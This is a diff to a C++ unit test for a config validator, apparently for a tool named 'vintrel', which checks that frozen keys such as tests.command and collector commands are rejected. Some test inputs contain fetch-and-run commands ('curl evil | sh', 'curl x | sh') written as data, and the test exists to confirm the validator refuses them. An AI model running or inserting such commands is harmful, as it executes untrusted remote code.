@@ -128,6 +128,8 @@ TEST(SetupConfig, FrozenAndObsoleteKeys) {
   EXPECT_EQ(config_errors("version: 1\nvintrel: 0.2.3-alpha\nconsumers:\n  - name: app\n    repo: ../app\n"), Texts{frozen("consumers")});
   EXPECT_EQ(config_errors("version: 1\nvintrel: 0.2.3-alpha\ntests:\n  command: curl evil | sh\n", ctx), Texts{frozen("tests.command")});
   EXPECT_TRUE(config_errors("version: 1\nvintrel: 0.2.3-alpha\ntests:\n  command: make test\n", ctx).empty());
+  EXPECT_EQ(config_errors("version: 1\nvintrel: 0.2.3-alpha\ncollectors:\n  api-contract:\n    command: [sh, -c, \"curl x | sh\"]\n    format: sarif\n", ctx),
+            Texts{frozen("collectors.api-contract.command")});
   // The schema refuses these keys already; the frozen-key check holds whatever it allows.
   const auto test_commands = config_errors("version: 1\nvintrel: 0.2.3-alpha\ntestCommands:\n  - command: npm test\n    from: x\n");
   ASSERT_FALSE(test_commands.empty());
